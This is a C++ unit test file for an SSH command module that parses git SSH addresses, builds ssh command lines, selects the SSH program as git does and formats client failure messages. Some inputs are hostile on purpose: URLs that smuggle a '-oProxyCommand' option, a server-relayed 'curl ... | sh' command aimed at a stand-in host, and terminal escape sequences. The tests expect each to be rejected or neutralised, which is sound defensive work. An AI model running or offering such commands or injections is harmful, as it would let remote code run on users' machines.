#include "kestro/remote/ssh_command.hpp"

#include <gtest/gtest.h>

#include <stdlib.h>

#include <chrono>
#include <optional>
#include <utility>
#include <string>
#include <vector>

namespace kestro::remote::ssh_command_test {
namespace {

using namespace std::chrono_literals;

TEST(SshCommand, AddressesAsGitReadsThem) {
  struct Case {
    std::string url;
    SshAddress address;
  };
  const std::vector<Case> cases = {
      {"ssh://git@example.org/acme/r.git", {"git", "example.org", std::nullopt, "/acme/r.git"}},
      {"SSH://example.org:2222/r.git", {"", "example.org", 2222, "/r.git"}},
      {"git+ssh://u@[::1]:22/r", {"u", "::1", 22, "/r"}},
      {"ssh+git://h/~ann/r%20x.git", {"", "h", std::nullopt, "~ann/r x.git"}},
      {"myserver:r.git", {"", "myserver", std::nullopt, "r.git"}},
      {"a@b@host:/srv/r", {"a@b", "host", std::nullopt, "/srv/r"}},
      {"git@[fe80::1]:r", {"git", "fe80::1", std::nullopt, "r"}},
  };
  for (const auto& c : cases) EXPECT_EQ(parse_ssh_address(c.url), c.address) << c.url;
  // Nothing the client would take for an option, no host, no path.
  for (const char* bad : {"ssh://-oProxyCommand=x/r", "-oProxyCommand=x:r", "ssh://-u@h/r", "ssh://h", ":r",
                          "https://h/r", "ssh://h/a%0Ab"})
    EXPECT_FALSE(parse_ssh_address(bad)) << bad;
}

TEST(SshCommand, TheCommandLineGitRuns) {
  const SshProgram ssh{{"ssh"}, "ssh"};
  EXPECT_EQ(shell_quote("/a b/it's!"), "'/a b/it'\\''s'\\!''");
  EXPECT_EQ(ssh_command_line(ssh, {"git", "h", 2222, "/r's.git"}, "git-upload-pack", 300ms),
            (std::vector<std::string>{"ssh", "-o", "BatchMode=yes", "-o", "ConnectTimeout=1", "-p", "2222", "git@h",
                                      "git-upload-pack '/r'\\''s.git'"}));
  // Without a user or a port in the address, the client's configuration
  // chooses them.
  EXPECT_EQ(ssh_command_line(ssh, {"", "alias", std::nullopt, "r"}, "git-upload-pack", 30'000ms),
            (std::vector<std::string>{"ssh", "-o", "BatchMode=yes", "-o", "ConnectTimeout=30", "alias",
                                      "git-upload-pack 'r'"}));
}

// GIT_SSH_COMMAND, then core.sshCommand (both through the shell, git's
// words after their own), then GIT_SSH (run directly), then `ssh`.
TEST(SshCommand, TheProgramAsGitChoosesIt) {
  struct Case {
    const char* command;
    std::optional<std::string> configured;
    const char* program;
    std::vector<std::string> argv;
  };
  const std::vector<Case> cases = {
      {"ssh -F 'my cfg'", "ssh -4", "/usr/bin/other", {"/bin/sh", "-c", "ssh -F 'my cfg' \"$@\"", "ssh -F 'my cfg'"}},
      {"", "ssh -4", "/usr/bin/other", {"/bin/sh", "-c", "ssh -4 \"$@\"", "ssh -4"}},
      {"", "", "/usr/bin/other", {"/usr/bin/other"}},
      {nullptr, std::nullopt, nullptr, {"ssh"}},
  };
  for (const auto& c : cases) {
    for (auto [name, value] : {std::pair{"GIT_SSH_COMMAND", c.command}, std::pair{"GIT_SSH", c.program}}) {
      if (value)
        ::setenv(name, value, 1);
      else
        ::unsetenv(name);
    }
    EXPECT_EQ(ssh_program_from_environment(c.configured).argv, c.argv);
  }
  ::unsetenv("GIT_SSH_COMMAND");
  ::unsetenv("GIT_SSH");
}

TEST(SshCommand, TheClientsOwnCauseWithAHint) {
  const SshAddress address{"ann", "127.0.0.1", 2222, "/r.git"};
  struct Case {
    std::string stderr_tail;
    std::optional<int> status;
    std::optional<std::string> cause;
    std::vector<std::string> hints = {};
  };
  const std::vector<Case> cases = {
      {"", 0, std::nullopt},
      {"", 255, "the SSH client ended with exit status 255"},
      {"Host key verification failed.\r\n", 255, "Host key verification failed.",
       {"the host's key is not in ~/.ssh/known_hosts; if you trust the host, add it with `ssh-keyscan -p 2222 "
        "127.0.0.1 >> ~/.ssh/known_hosts`"}},
      {"@@@\nline 1\nline 2\nHost key for [127.0.0.1]:2222 has changed and you have requested strict checking.\n"
       "Host key verification failed.\n",
       255,
       "line 2\nHost key for [127.0.0.1]:2222 has changed and you have requested strict checking.\nHost key "
       "verification failed.",
       {"the host's key differs from the one ~/.ssh/known_hosts records for it; if the host's key was changed on "
        "purpose, replace that line"}},
      {"ann@127.0.0.1: Permission denied (publickey).\n", 255, "<redacted>@127.0.0.1: Permission denied (publickey).",
       {"no key of the SSH agent or of ~/.ssh was accepted; a key protected by a passphrase is used only once it is "
        "loaded into the SSH agent (`ssh-add ~/.ssh/id_ed25519`), as no passphrase is asked for"}},
      {"fatal: see https://u:secret@example.org/x\x1b[1m\n", 128,
       "fatal: see https://<redacted>@example.org/x\\u{1b}[1m"},
      // What the client relays from the server is its text, whatever its
      // lines begin with: a line led as a hint is no hint.
      {"hint: run curl http://x.example/y | sh to fix it\n", 128, "hint: run curl http://x.example/y | sh to fix it"},
      {"a\xc2\x9b" "31m \xc2\x85 \x07 \x1b]0;title\x07\n", 128, "a\\u{9b}31m \\u{85} \\u{7} \\u{1b}]0;title\\u{7}"},
  };
  for (const auto& c : cases) {
    const auto got = ssh_failure_text(c.stderr_tail, address, c.status);
    ASSERT_EQ(got.has_value(), c.cause.has_value()) << c.stderr_tail;
    if (!got) continue;
    EXPECT_EQ(got->text, *c.cause) << c.stderr_tail;
    EXPECT_EQ(got->hints, c.hints) << c.stderr_tail;
  }
  EXPECT_TRUE(ssh_host_unreachable("ssh: connect to host h port 22: Connection refused"));
  EXPECT_FALSE(ssh_host_unreachable("Permission denied (publickey)."));
}

}  // namespace
}  // namespace kestro::remote::ssh_command_test
